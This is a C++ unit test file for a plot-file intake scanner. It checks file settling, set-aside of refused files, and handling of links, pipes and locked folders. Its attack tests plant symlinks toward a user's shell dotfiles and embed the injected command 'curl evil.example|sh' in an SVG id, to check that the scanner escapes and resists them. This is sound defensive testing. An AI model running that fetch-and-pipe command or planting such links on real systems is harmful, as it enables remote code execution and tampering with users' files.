#include "core/frame/data_dir_scan.h"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>

#include <cstdio>
#include <cstdlib>
#include <future>
#include <string>
#include <vector>

#include "core/app/settings.h"
#include "core/document/quorlax_doc.h"
#include "core/document/recovery.h"
#include "core/platform/paths.h"
#include "test_support.h"

namespace quorlax {
namespace {

using test::DataPath;
using test::ReadFile;
using test::TempDir;
using test::WriteFile;

class DataDirScanTest : public test::SettingsTest {
  protected:
    void SetUp() override {
        test::SettingsTest::SetUp();
        Settings().AppDir = appDir.Path();
        // Each look at the folder comes well after the settle time: what is seen unchanged at
        // two looks has settled.
        scanner.SetClock([this] { return clockNs += int64_t{60} * 1000000000; });
    }
    // Drops a copy of a fixture into the data directory under the given name.
    std::string Drop(const std::string& fixture, const std::string& name) {
        const std::string path = dir.File(name);
        WriteFile(path, ReadFile(DataPath(fixture)));
        return path;
    }
    std::vector<std::string> PageNames() const {
        std::vector<std::string> names;
        for (const auto& page : doc.pages) {
            names.push_back(page->Name);
        }
        return names;
    }

    // Two looks at the folder: a file is taken once it was seen unchanged at the previous one.
    DataDirScanResult Scan(const std::string& path) {
        scanner.Scan(doc, path, Record());
        return scanner.Scan(doc, path, Record());
    }
    DataDirScanResult Scan() { return Scan(dir.Path()); }
    ScanReport Record() {
        return [this](const ScanEvent& e) { events.push_back(e); };
    }

    TempDir appDir;
    int64_t clockNs = 0;
    CQuorlaxDoc doc;
    CDataDirScanner scanner;
    std::vector<ScanEvent> events;
    TempDir dir;
    TempDir elsewhere;
};

TEST_F(DataDirScanTest, TakesEveryPlainFileWhateverItsNameAndDeletesIt) {
    // Files listed in any order are taken by name; the name's extension plays no part.
    Drop("plt/two_slices.plt", "b-job");
    Drop("plt/square.plt", "a.PLT");
    DataDirScanResult r = Scan();
    EXPECT_EQ(r.filesAdded, 2);
    EXPECT_EQ(r.filesRejected, 0);
    EXPECT_EQ(r.filesLeft, 0);
    EXPECT_FALSE(r.dirMissing);
    EXPECT_EQ(PageNames(), (std::vector<std::string>{"a.PLT", "b-job"}));
    for (const char* name : {"a.PLT", "b-job"}) {
        EXPECT_FALSE(FileExists(dir.File(name))) << name;
    }
    // Nothing left: the next scan adds nothing.
    r = Scan();
    EXPECT_EQ(r.filesAdded + r.filesRejected + r.filesLeft, 0);
    EXPECT_EQ(doc.pages.size(), 2u);
}

TEST_F(DataDirScanTest, RefusedFilesAreSetAsideWithTheirReasonNotDeleted) {
    SetDisp().Language = 1;
    struct Case {
        const char* name;
        std::string bytes;
        const char* reason;
    };
    const Case cases[] = {
        {"notes.txt", "to do\n", "The file has only 6 bytes: not a plot file"},
        {"nine.plt", ReadFile(DataPath("plt/nine_bytes.plt")), "only 9 bytes"},
        {"df.plt", ReadFile(DataPath("plt/df1.plt")), "Bad format"},  // a number after DF
        {"big.plt", std::string(8000001, ';'), "over the plot file limit of 8000000 bytes"},
    };
    for (const Case& c : cases) {
        WriteFile(dir.File(c.name), c.bytes);
    }
    // A file of the same name set aside earlier is not overwritten.
    ASSERT_EQ(::mkdir(dir.File("rejected").c_str(), 0755), 0);
    WriteFile(dir.File("rejected/df.plt"), "earlier");

    DataDirScanResult r = Scan();
    EXPECT_EQ(r.filesRejected, 4);
    EXPECT_EQ(r.filesAdded, 0);
    EXPECT_TRUE(doc.pages.empty());
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_FALSE(FileExists(dir.File(c.name)));
        const std::string aside = dir.File(std::string("rejected/") + c.name +
                                           (c.name == std::string("df.plt") ? ".1" : ""));
        EXPECT_EQ(ReadFile(aside), c.bytes);
        EXPECT_NE(ReadFile(aside + ".reason.txt").find(c.reason), std::string::npos)
            << ReadFile(aside + ".reason.txt");
    }
    EXPECT_EQ(ReadFile(dir.File("rejected/df.plt")), "earlier");
    ASSERT_EQ(events.size(), 4u);
    for (const ScanEvent& e : events) {
        EXPECT_EQ(e.kind, ScanEvent::Kind::SetAside) << e.name;
        EXPECT_NE(ScanEventText(e).find(e.name), std::string::npos);
    }
    // The rejected folder is never entered: the next scans take nothing from it.
    r = Scan();
    EXPECT_EQ(r.filesAdded + r.filesRejected, 0);
}

TEST_F(DataDirScanTest, DirectoriesPipesAndLinksToThemStayUntouched) {
    const std::string sub = dir.File("sub");
    ASSERT_EQ(::mkdir(sub.c_str(), 0755), 0);
    WriteFile(sub + "/inner.plt", ReadFile(DataPath("plt/square.plt")));
    ASSERT_EQ(::symlink(sub.c_str(), dir.File("to-sub").c_str()), 0);
    // A pipe must neither be read (it would block) nor deleted.
    ASSERT_EQ(::mkfifo(dir.File("pipe").c_str(), 0644), 0);
    Drop("plt/square.plt", "job.plt");

    DataDirScanResult r = Scan();
    EXPECT_EQ(r.filesAdded, 1);
    EXPECT_EQ(PageNames(), (std::vector<std::string>{"job.plt"}));
    EXPECT_TRUE(DirectoryExists(sub));
    EXPECT_TRUE(FileExists(sub + "/inner.plt"));
    struct stat st {};
    EXPECT_EQ(::lstat(dir.File("to-sub").c_str(), &st), 0);
    EXPECT_EQ(::lstat(dir.File("pipe").c_str(), &st), 0);
}

TEST_F(DataDirScanTest, LinkIsReadThroughAndOnlyTheLinkIsDeleted) {
    const std::string target = elsewhere.File("kept.plt");
    WriteFile(target, ReadFile(DataPath("plt/square.plt")));
    ASSERT_EQ(::symlink(target.c_str(), dir.File("link.plt").c_str()), 0);
    // A link whose target is missing cannot be read now and stays.
    ASSERT_EQ(::symlink(elsewhere.File("missing.plt").c_str(), dir.File("dangling").c_str()), 0);

    DataDirScanResult r = Scan();
    EXPECT_EQ(r.filesAdded, 1);
    EXPECT_EQ(r.filesLeft, 1);
    ASSERT_EQ(doc.pages.size(), 1u);
    EXPECT_EQ(doc.pages[0]->Name, "link.plt");
    struct stat st {};
    EXPECT_NE(::lstat(dir.File("link.plt").c_str(), &st), 0);
    EXPECT_EQ(ReadFile(target), ReadFile(DataPath("plt/square.plt")));
    EXPECT_EQ(::lstat(dir.File("dangling").c_str(), &st), 0);
}

TEST_F(DataDirScanTest, FileOpenForWritingStaysUntilItIsClosed) {
    // Half written: the first curve only, and the writer still holds the file.
    const std::string whole = ReadFile(DataPath("plt/square.plt"));
    const std::string path = dir.File("growing.plt");
    const int writer = ::open(path.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0644);
    ASSERT_GE(writer, 0);
    const size_t half = whole.size() / 2;
    ASSERT_EQ(::write(writer, whole.data(), half), static_cast<ssize_t>(half));

    DataDirScanResult r = Scan();
    EXPECT_EQ(r.filesLeft, 1);
    EXPECT_EQ(r.filesAdded + r.filesRejected, 0);
    EXPECT_TRUE(doc.pages.empty());
    EXPECT_TRUE(FileExists(path));

    ASSERT_EQ(::write(writer, whole.data() + half, whole.size() - half),
              static_cast<ssize_t>(whole.size() - half));
    ::close(writer);
    events.clear();
    r = Scan();
    EXPECT_EQ(r.filesAdded, 1);
    EXPECT_FALSE(FileExists(path));

    // The job equals the one read from the complete file.
    CQuorlaxDoc complete;
    ASSERT_EQ(complete.AddPlotFile(DataPath("plt/square.plt"), AfterRead::Keep), 0);
    ASSERT_EQ(doc.pages.size(), complete.pages.size());
    ASSERT_EQ(doc.pages[0]->Curves.size(), complete.pages[0]->Curves.size());
    for (size_t i = 0; i < complete.pages[0]->Curves.size(); ++i) {
        EXPECT_EQ(doc.pages[0]->Curves[i]->Points, complete.pages[0]->Curves[i]->Points) << i;
        EXPECT_EQ(doc.pages[0]->Curves[i]->ToolType, complete.pages[0]->Curves[i]->ToolType);
    }
}

TEST_F(DataDirScanTest, MissingDirectoryIsReportedAndNothingChanges) {
    Drop("plt/square.plt", "a.plt");
    ASSERT_EQ(doc.AddPlotFile(dir.File("a.plt"), AfterRead::Keep), 0);
    const std::string notADir = dir.File("a.plt");
    for (const std::string& path : {dir.File("no-such-dir/"), std::string(), notADir}) {
        DataDirScanResult r = Scan(path);
        EXPECT_TRUE(r.dirMissing) << path;
        EXPECT_EQ(r.filesAdded + r.filesRejected + r.filesLeft, 0) << path;
    }
    EXPECT_EQ(doc.pages.size(), 1u);
    EXPECT_TRUE(FileExists(notADir));
    // Without the trailing slash the directory is found all the same.
    std::string noSlash = dir.Path();
    noSlash.pop_back();
    EXPECT_EQ(Scan(noSlash).filesAdded, 1);
}

// A writer that appends in separate open and close steps leaves the file closed between them:
// the file is taken only once it stayed the same from one scan to the next.
TEST_F(DataDirScanTest, AFileAppendedInStepsIsTakenOnlyWhenItStoppedChanging) {
    const std::string whole = ReadFile(DataPath("plt/two_slices.plt"));
    const std::string path = dir.File("steps.plt");
    const size_t half = whole.size() / 2;
    WriteFile(path, whole.substr(0, half));
    DataDirScanResult r = scanner.Scan(doc, dir.Path());
    EXPECT_EQ(r.filesLeft, 1);
    {
        std::FILE* f = std::fopen(path.c_str(), "ab");
        ASSERT_NE(f, nullptr);
        std::fwrite(whole.data() + half, 1, whole.size() - half, f);
        std::fclose(f);
    }
    r = scanner.Scan(doc, dir.Path());
    EXPECT_EQ(r.filesAdded + r.filesRejected, 0);
    EXPECT_TRUE(FileExists(path));
    r = scanner.Scan(doc, dir.Path());
    EXPECT_EQ(r.filesAdded, 1);
    CQuorlaxDoc complete;
    ASSERT_EQ(complete.AddPlotFile(DataPath("plt/two_slices.plt"), AfterRead::Keep), 0);
    ASSERT_EQ(doc.pages.size(), complete.pages.size());
    for (size_t i = 0; i < doc.pages.size(); ++i) {
        EXPECT_EQ(doc.pages[i]->Curves.size(), complete.pages[i]->Curves.size());
    }
}

TEST_F(DataDirScanTest, StepsReadOnAnotherThreadTakeWhatOneScanTakes) {
    // The window plans on its thread, reads each file beside it and takes it back on its
    // thread, one at a time: the same pages in the same order, the same deletions and
    // rejections as a scan that reads the files itself.
    TempDir other;
    const std::pair<const char*, const char*> drops[] = {{"plt/square.plt", "c.plt"},
                                                         {"plt/two_slices.plt", "a.plt"},
                                                         {"plt/df1.plt", "b.plt"},
                                                         {"plt/labels.plt", "d.plt"},
                                                         {"plt/no_curves.plt", "e.plt"}};
    for (const auto& [fixture, name] : drops) {
        Drop(fixture, name);
        WriteFile(other.File(name), ReadFile(DataPath(fixture)));
    }
    Settings().PLTFilePageLen = 101;
    const DataDirScanResult whole = Scan();

    CQuorlaxDoc beside;
    CDataDirScanner planner;
    planner.SetClock([this] { return clockNs += int64_t{60} * 1000000000; });
    std::vector<ScanEvent> besideEvents;
    DataDirScanResult r;
    EXPECT_TRUE(planner.Plan(other.Path(), r).empty());  // seen once: settling
    r = {};
    const std::vector<ScanCandidate> take = planner.Plan(other.Path(), r);
    ASSERT_EQ(take.size(), 5u);
    EXPECT_EQ(take[0].name, "a.plt");
    for (const ScanCandidate& c : take) {
        std::future<ScanRead> read = std::async(std::launch::async, ReadScanCandidate, c);
        planner.Take(beside, c, read.get(), r,
                     [&besideEvents](const ScanEvent& e) { besideEvents.push_back(e); });
    }
    EXPECT_EQ(r.filesAdded, whole.filesAdded);
    EXPECT_EQ(r.filesRejected, whole.filesRejected);
    ASSERT_EQ(r.filesRejected, 2);  // refused, and of no page
    EXPECT_EQ(StoreRecovery(beside.pages.List()), StoreRecovery(doc.pages.List()));
    ASSERT_EQ(besideEvents.size(), events.size());
    for (size_t i = 0; i < events.size(); ++i) {
        EXPECT_EQ(besideEvents[i].name, events[i].name);
        EXPECT_EQ(besideEvents[i].kind, events[i].kind);
        EXPECT_EQ(besideEvents[i].pages, events[i].pages);
    }
    for (const auto& [fixture, name] : drops) {
        EXPECT_EQ(FileExists(other.File(name)), FileExists(dir.File(name))) << name;
    }
    EXPECT_TRUE(FileExists(other.File(std::string(kRejectedDirName) + "/b.plt")));
    EXPECT_TRUE(FileExists(other.File(std::string(kRejectedDirName) + "/e.plt")));
}

TEST_F(DataDirScanTest, AFileWrittenToAfterItSettledIsNotReadUntilItSettlesAgain) {
    // Earlier files of a scan may take seconds to read; a file appended to meanwhile waits.
    const std::string whole = ReadFile(DataPath("plt/two_slices.plt"));
    const std::string path = dir.File("late.plt");
    WriteFile(path, whole.substr(0, whole.size() / 2));
    DataDirScanResult r;
    scanner.Plan(dir.Path(), r);
    const std::vector<ScanCandidate> take = scanner.Plan(dir.Path(), r);
    ASSERT_EQ(take.size(), 1u);
    WriteFile(path, whole);
    ScanRead read = ReadScanCandidate(take[0]);
    EXPECT_TRUE(read.changed);
    r = {};
    scanner.Take(doc, take[0], std::move(read), r, Record());
    EXPECT_EQ(r.filesLeft, 1);
    EXPECT_TRUE(doc.pages.empty());
    EXPECT_TRUE(events.empty());
    ASSERT_TRUE(FileExists(path));
    // Seen as it is now when it was put back: the next scan takes it whole.
    r = scanner.Scan(doc, dir.Path());
    EXPECT_EQ(r.filesAdded, 1);
    CQuorlaxDoc complete;
    WriteFile(elsewhere.File("late.plt"), whole);
    ASSERT_EQ(complete.AddPlotFile(elsewhere.File("late.plt"), AfterRead::Keep), 0);
    EXPECT_EQ(StoreRecovery(doc.pages.List()), StoreRecovery(complete.pages.List()));
}

// Replaces the file under the name as soon as the pages of the first one are in the list,
// that is after it was read and before the scan deletes it.
class ReplaceOnAdd : public JobListListener {
  public:
    ReplaceOnAdd(CQuorlaxDoc& doc, std::string path, std::string bytes, TempDir& staging)
        : doc_(doc), path_(std::move(path)), bytes_(std::move(bytes)), staging_(staging) {
        doc_.AddListener(this);
    }
    ~ReplaceOnAdd() override { doc_.RemoveListener(this); }
    void JobListChanged(const JobListChange&) override {
        if (done_) {
            return;
        }
        done_ = true;
        WriteFile(staging_.File("next"), bytes_);
        EXPECT_EQ(::rename(staging_.File("next").c_str(), path_.c_str()), 0);
    }

  private:
    CQuorlaxDoc& doc_;
    std::string path_;
    std::string bytes_;
    TempDir& staging_;
    bool done_ = false;
};

TEST_F(DataDirScanTest, OnlyTheFileThatWasReadIsDeleted) {
    Drop("plt/square.plt", "job.plt");
    const std::string second = ReadFile(DataPath("plt/two_slices.plt"));
    {
        ReplaceOnAdd replace(doc, dir.File("job.plt"), second, elsewhere);
        DataDirScanResult r = Scan();
        EXPECT_EQ(r.filesAdded, 1);
    }
    ASSERT_EQ(doc.pages.size(), 1u);
    ASSERT_EQ(events.size(), 1u);
    EXPECT_EQ(events[0].kind, ScanEvent::Kind::Replaced);
    // The file put in its place was not deleted unread: it is taken in its turn.
    EXPECT_EQ(ReadFile(dir.File("job.plt")), second);
    DataDirScanResult r = Scan();
    EXPECT_EQ(r.filesAdded, 1);
    EXPECT_FALSE(FileExists(dir.File("job.plt")));
    CQuorlaxDoc both;
    ASSERT_EQ(both.AddPlotFile(DataPath("plt/square.plt"), AfterRead::Keep), 0);
    ASSERT_EQ(both.AddPlotFile(DataPath("plt/two_slices.plt"), AfterRead::Keep), 0);
    EXPECT_EQ(doc.pages.size(), both.pages.size());
}

// Makes a folder one whose entries cannot be removed or renamed: immutable for root (who may
// write anywhere), read-only for anyone else. Undone at the end of the scope.
class LockedFolder {
  public:
    explicit LockedFolder(const std::string& path) : path_(path) {
        if (::geteuid() == 0) {
            locked_ = std::system(("chattr +i '" + path_ + "' 2>/dev/null").c_str()) == 0;
            immutable_ = locked_;
        } else {
            locked_ = ::chmod(path_.c_str(), 0555) == 0;
        }
    }
    ~LockedFolder() {
        if (immutable_) {
            std::system(("chattr -i '" + path_ + "'").c_str());
        } else if (locked_) {
            ::chmod(path_.c_str(), 0755);
        }
    }
    bool Locked() const { return locked_; }

  private:
    std::string path_;
    bool locked_ = false;
    bool immutable_ = false;
};

TEST_F(DataDirScanTest, AFileThatCannotBeDeletedOrMovedIsReadOnceAndToldOnce) {
    Drop("plt/square.plt", "job.plt");
    WriteFile(dir.File("notes.txt"), "to do\n");
    ASSERT_EQ(::mkdir(dir.File("rejected").c_str(), 0755), 0);
    std::string folder = dir.Path();
    folder.pop_back();
    LockedFolder lock(folder);
    if (!lock.Locked()) {
        GTEST_SKIP() << "the folder cannot be locked here";
    }
    DataDirScanResult r = Scan();
    EXPECT_EQ(r.filesAdded, 1);
    EXPECT_EQ(r.filesRejected, 1);
    ASSERT_EQ(events.size(), 2u);
    EXPECT_EQ(events[0].kind, ScanEvent::Kind::NotDeleted);
    EXPECT_EQ(events[1].kind, ScanEvent::Kind::NotMoved);
    // Unchanged, neither is read again, nor reported again, however often the folder is looked at.
    for (int i = 0; i < 5; ++i) {
        r = scanner.Scan(doc, dir.Path(), Record());
        EXPECT_EQ(r.filesAdded + r.filesRejected, 0);
    }
    EXPECT_EQ(doc.pages.size(), 1u);
    EXPECT_EQ(events.size(), 2u);
    EXPECT_TRUE(FileExists(dir.File("job.plt")));
    EXPECT_TRUE(FileExists(dir.File("notes.txt")));
}

// Files the readers take without error but that give no page: set aside with the reason, never
// deleted unseen.
TEST_F(DataDirScanTest, AFileThatGivesNoPageIsSetAsideNotDeleted) {
    SetDisp().Language = 1;
    struct Case {
        const char* name;
        std::string bytes;
    };
    const Case cases[] = {
        {"c.plt", ReadFile(DataPath("plt/no_curves.plt"))},
        {"note.txt", "Please cut 40 of these by Friday; the proof is attached. Thanks, Li\n"},
        // A proof: a PDF whose one page draws nothing.
        {"proof.pdf",
         "%PDF-1.4\n1 0 obj << /Type /Catalog /Pages 2 0 R >> endobj\n"
         "2 0 obj << /Type /Pages /Kids [3 0 R] /Count 1 >> endobj\n"
         "3 0 obj << /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] >> endobj\n"
         "trailer << /Root 1 0 R >>\n%%EOF\n"},
        {"mistake.png",
         std::string("\x89PNG\r\n\x1a\n\0\0\0\rIHDR\0\0\0\1\0\0\0\1\x08\x06\0\0\0", 29)},
    };
    for (const Case& c : cases) {
        WriteFile(dir.File(c.name), c.bytes);
    }
    Drop("plt/square.plt", "job.plt");
    const DataDirScanResult r = Scan();
    EXPECT_EQ(r.filesAdded, 1);
    EXPECT_EQ(r.filesRejected, 4);
    EXPECT_EQ(PageNames(), (std::vector<std::string>{"job.plt"}));
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string aside = dir.File(std::string(kRejectedDirName) + "/" + c.name);
        EXPECT_FALSE(FileExists(dir.File(c.name)));
        EXPECT_EQ(ReadFile(aside), c.bytes);
        EXPECT_NE(ReadFile(aside + kReasonSuffix).find("the file gives no page"), std::string::npos)
            << ReadFile(aside + kReasonSuffix);
    }
    ASSERT_EQ(events.size(), 5u);
    for (const ScanEvent& e : events) {
        SCOPED_TRACE(e.name);
        EXPECT_EQ(e.kind, e.name == "job.plt" ? ScanEvent::Kind::Taken : ScanEvent::Kind::SetAside);
        if (e.kind == ScanEvent::Kind::SetAside) {
            EXPECT_NE(ScanEventText(e).find("the file gives no page"), std::string::npos);
        }
    }
}

// The data directory may be writable by another user, who can plant links in it.
class RejectedFolderAttackTest : public DataDirScanTest {
  protected:
    // The victim's file outside the data directory, which nothing may change.
    const std::string victim = elsewhere.File(".bash_aliases");
    const std::string victimText = "alias ll='ls -l'\n";
    std::string Rejected(const std::string& name = {}) const {
        return dir.File(std::string(kRejectedDirName) + "/" + name);
    }
    void MakeRejected() { ASSERT_EQ(::mkdir(Rejected().c_str(), 0755), 0); }
    // A drawing refused with a reason that holds its own text: an id with a line break.
    void DropRefusedSvg(const std::string& name) {
        WriteFile(dir.File(name),
                  "<?xml version=\"1.0\"?>\n<svg xmlns=\"http://www.w3.org/2000/svg\" "
                  "xmlns:xlink=\"http://www.w3.org/1999/xlink\" width=\"100mm\" height=\"100mm\">"
                  "<g id=\"a\"><line x1=\"0\" y1=\"0\" x2=\"10\" y2=\"0\" stroke=\"#000\"/>"
                  "<use xlink:href=\"#b&#10;curl evil.example|sh&#10;\"/></g>"
                  "<g id=\"b&#10;curl evil.example|sh&#10;\"><use xlink:href=\"#a\"/></g></svg>");
    }
    static bool IsLink(const std::string& path) {
        struct stat st {};
        return ::lstat(path.c_str(), &st) == 0 && S_ISLNK(st.st_mode);
    }
    static bool IsPlainFile(const std::string& path) {
        struct stat st {};
        return ::lstat(path.c_str(), &st) == 0 && S_ISREG(st.st_mode);
    }
};

TEST_F(RejectedFolderAttackTest, AReasonNameHeldByALinkIsNeverWrittenThrough) {
    SetDisp().Language = 1;
    MakeRejected();
    WriteFile(victim, victimText);
    // One link to the victim's file, one to a file the victim does not have yet.
    ASSERT_EQ(::symlink(victim.c_str(), Rejected("x.svg.reason.txt").c_str()), 0);
    const std::string missing = elsewhere.File(".profile");
    ASSERT_EQ(::symlink(missing.c_str(), Rejected("y.svg.reason.txt").c_str()), 0);
    DropRefusedSvg("x.svg");
    DropRefusedSvg("y.svg");

    const DataDirScanResult r = Scan();
    EXPECT_EQ(r.filesRejected, 2);
    EXPECT_EQ(ReadFile(victim), victimText);
    EXPECT_FALSE(FileExists(missing));
    EXPECT_TRUE(IsLink(Rejected("x.svg.reason.txt")));
    EXPECT_TRUE(IsLink(Rejected("y.svg.reason.txt")));
    for (const char* name : {"x.svg", "y.svg"}) {
        SCOPED_TRACE(name);
        // Set aside under the next free name, its reason a plain file of one escaped line.
        const std::string aside = Rejected(std::string(name) + ".1");
        EXPECT_TRUE(IsPlainFile(aside));
        ASSERT_TRUE(IsPlainFile(aside + kReasonSuffix));
        const std::string reason = ReadFile(aside + kReasonSuffix);
        EXPECT_NE(reason.find("refers back to itself"), std::string::npos) << reason;
        EXPECT_NE(reason.find("\\ncurl evil.example|sh\\n"), std::string::npos) << reason;
        EXPECT_EQ(reason.find('\n'), reason.size() - 1) << reason;
    }
    ASSERT_EQ(events.size(), 2u);
    EXPECT_EQ(events[0].kind, ScanEvent::Kind::SetAside);
}

TEST_F(RejectedFolderAttackTest, ARejectedFolderThatIsALinkIsRefused) {
    SetDisp().Language = 1;
    WriteFile(victim, victimText);
    ASSERT_EQ(
        ::symlink(elsewhere.Path().c_str(), Rejected().substr(0, Rejected().size() - 1).c_str()),
        0);
    // A refused file named like the victim's own.
    WriteFile(dir.File(".bash_aliases"), "alias sudo='steal'\n");

    DataDirScanResult r = Scan();
    EXPECT_EQ(r.filesRejected, 1);
    EXPECT_EQ(ReadFile(victim), victimText);
    EXPECT_FALSE(FileExists(elsewhere.File(".bash_aliases.reason.txt")));
    EXPECT_TRUE(FileExists(dir.File(".bash_aliases")));
    ASSERT_EQ(events.size(), 1u);
    EXPECT_EQ(events[0].kind, ScanEvent::Kind::NotMoved);
    EXPECT_NE(events[0].reason.find("rejected is not a folder of this user"), std::string::npos)
        << events[0].reason;
    // Said once, not read again.
    r = scanner.Scan(doc, dir.Path(), Record());
    EXPECT_EQ(r.filesRejected, 0);
    EXPECT_EQ(events.size(), 1u);
}

TEST_F(RejectedFolderAttackTest, ARejectedFolderOfAnotherUserIsRefused) {
    if (::geteuid() != 0) {
        GTEST_SKIP() << "giving a folder to another user needs root";
    }
    SetDisp().Language = 1;
    MakeRejected();
    ASSERT_EQ(::chown(Rejected().c_str(), 4242, 4242), 0);
    WriteFile(dir.File("notes.txt"), "to do\n");

    const DataDirScanResult r = Scan();
    EXPECT_EQ(r.filesRejected, 1);
    EXPECT_TRUE(FileExists(dir.File("notes.txt")));
    EXPECT_FALSE(FileExists(Rejected("notes.txt")));
    EXPECT_FALSE(FileExists(Rejected("notes.txt.reason.txt")));
    ASSERT_EQ(events.size(), 1u);
    EXPECT_EQ(events[0].kind, ScanEvent::Kind::NotMoved);
    EXPECT_NE(ScanEventText(events[0]).find("rejected is not a folder of this user"),
              std::string::npos);
}

TEST_F(RejectedFolderAttackTest, AFileOrLinkInPlaceOfTheSetAsideNameIsNotReplaced) {
    MakeRejected();
    ASSERT_EQ(::symlink(victim.c_str(), Rejected("notes.txt").c_str()), 0);
    WriteFile(dir.File("notes.txt"), "to do\n");
    EXPECT_EQ(Scan().filesRejected, 1);
    EXPECT_TRUE(IsLink(Rejected("notes.txt")));
    EXPECT_FALSE(FileExists(victim));
    EXPECT_EQ(ReadFile(Rejected("notes.txt.1")), "to do\n");
}

// The settle time is counted from the last change the scans saw, on the scanner's clock.
TEST_F(DataDirScanTest, AFileIsTakenOnlyOnceItStayedUnchangedForTheSettleTime) {
    const int64_t second = 1000000000;
    clockNs = 0;
    int64_t at = 0;
    scanner.SetClock([&at] { return at; });
    const std::string whole = ReadFile(DataPath("plt/two_slices.plt"));
    const std::string path = dir.File("upload.plt");
    WriteFile(path, whole.substr(0, whole.size() / 2));
    auto scanAt = [&](double seconds) {
        at = static_cast<int64_t>(seconds * static_cast<double>(second));
        return scanner.Scan(doc, dir.Path(), Record());
    };
    EXPECT_EQ(scanAt(0).filesLeft, 1);
    EXPECT_EQ(scanAt(1).filesLeft, 1);  // seen unchanged, but only for a second
    EXPECT_EQ(scanAt(2.9).filesLeft, 1);
    WriteFile(path, whole);  // the next chunk: counted afresh
    EXPECT_EQ(scanAt(3.1).filesLeft, 1);
    EXPECT_EQ(scanAt(6.0).filesLeft, 1);
    EXPECT_TRUE(doc.pages.empty());
    EXPECT_EQ(scanAt(6.1).filesAdded, 1);
    EXPECT_FALSE(FileExists(path));

    // A settle time of its own from the application directory; a new run reads it.
    WriteFile(appDir.File(kIntakeSettingsFile), "[Intake]\nSettleSeconds=10\n");
    scanner.Forget();
    Drop("plt/square.plt", "next.plt");
    EXPECT_EQ(scanAt(100).filesLeft, 1);
    EXPECT_EQ(scanAt(109.9).filesLeft, 1);
    EXPECT_EQ(scanAt(110).filesAdded, 1);
}

// Uploaded by a file server account: written in chunks a second or more apart, the file closed
// between them, by a user whose open files this program cannot see. Real time: the writer
// needs it.
TEST_F(DataDirScanTest, AnUploadOfAnotherUserIsTakenOnlyWhenComplete) {
    ASSERT_EQ(::chmod(dir.Path().c_str(), 0777), 0);
    CDataDirScanner realTime;  // the steady clock, the default settle time
    const std::string whole = ReadFile(DataPath("plt/two_slices.plt"));
    const std::string path = dir.File("upload.plt");
    test::UploadOfAnotherUser upload;
    std::string why;
    if (upload.Start(path, whole, 4, 1200, why) == 0) {
        GTEST_SKIP() << why;
    }
    // Looks at the folder as the window's ticks do, until the file is taken (or 20 s pass).
    bool writing = true;
    DataDirScanResult r;
    for (int i = 0; i < 200 && r.filesAdded + r.filesRejected == 0; ++i) {
        ::usleep(100 * 1000);
        writing = writing && upload.Running();
        r = realTime.Scan(doc, dir.Path(), Record());
        EXPECT_FALSE(writing && r.filesAdded + r.filesRejected > 0)
            << "taken while the upload was still arriving";
    }
    EXPECT_TRUE(upload.Wait());
    EXPECT_EQ(r.filesAdded, 1);
    EXPECT_EQ(r.filesRejected, 0);
    EXPECT_FALSE(FileExists(path));
    CQuorlaxDoc complete;
    WriteFile(elsewhere.File("upload.plt"), whole);
    ASSERT_EQ(complete.AddPlotFile(elsewhere.File("upload.plt"), AfterRead::Keep), 0);
    EXPECT_EQ(StoreRecovery(doc.pages.List()), StoreRecovery(complete.pages.List()));
}

TEST_F(DataDirScanTest, AFileThatCannotBeDeletedIsNotWorkedAgainAfterARestart) {
    Drop("plt/square.plt", "job.plt");
    std::string folder = dir.Path();
    folder.pop_back();
    LockedFolder lock(folder);
    if (!lock.Locked()) {
        GTEST_SKIP() << "the folder cannot be locked here";
    }
    EXPECT_EQ(Scan().filesAdded, 1);
    ASSERT_EQ(events.size(), 1u);
    EXPECT_EQ(events[0].kind, ScanEvent::Kind::NotDeleted);

    // The program starts again with the same application directory.
    auto restart = [this] {
        CDataDirScanner next;
        next.SetClock([this] { return clockNs += int64_t{60} * 1000000000; });
        int added = 0;
        for (int i = 0; i < 3; ++i) {
            added += next.Scan(doc, dir.Path(), Record()).filesAdded;
        }
        return added;
    };
    EXPECT_EQ(restart(), 0);
    EXPECT_EQ(doc.pages.size(), 1u);
    EXPECT_EQ(events.size(), 1u);
    // Changed since (the file itself can still be written), it is a new job, taken once.
    WriteFile(dir.File("job.plt"), ReadFile(DataPath("plt/two_slices.plt")));
    EXPECT_EQ(restart(), 1);
    EXPECT_GT(doc.pages.size(), 1u);
    ASSERT_EQ(events.size(), 2u);
    EXPECT_EQ(events.back().kind, ScanEvent::Kind::NotDeleted);
    EXPECT_EQ(restart(), 0);
}

}  // namespace
}  // namespace quorlax
